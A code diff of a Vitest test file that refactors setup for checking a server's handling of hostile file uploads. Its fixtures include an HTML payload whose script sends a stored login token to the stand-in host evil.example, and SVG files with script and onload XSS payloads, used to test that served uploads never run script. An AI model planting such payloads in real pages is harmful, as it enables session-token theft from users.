@@ -1,7 +1,7 @@
 // @vitest-environment node
-import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
+import { beforeEach, describe, expect, it } from 'vitest'
 import { LIMITS } from '../limits'
-import { startCentre, type Centre } from '../server'
+import { useCentre } from '../test-kit'
 import { UNSUPPORTED_FILE } from './files'
 
 // Uploads as a hostile user would try them: nothing that a browser could run
@@ -9,7 +9,7 @@ import { UNSUPPORTED_FILE } from './files'
 // declared type; what is served never runs script and is shown in place only
 // when it is a picture, video or audio the centre recognised.
 
-let centre: Centre
+const centre = useCentre({ reset: true })
 let token: string
 
 interface Answer {
@@ -33,12 +33,7 @@ const PDF = Buffer.from('%PDF-1.7\n%âãÏÓ\n1 0 obj <<>> endobj\n')
 const HTML = Buffer.from('<!doctype html><script>fetch("//evil.example/?t=" + localStorage.getItem("token"))</script>')
 const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"><script>alert(1)</script></svg>')
 
-beforeAll(async () => {
-  centre = await startCentre({ port: 0, testMode: true, quiet: true })
-})
-afterAll(() => centre.close())
 beforeEach(async () => {
-  await fetch(`${centre.url}/__test__/reset`, { method: 'POST' })
   token = centre.world.issueToken('u10001')
 })
 
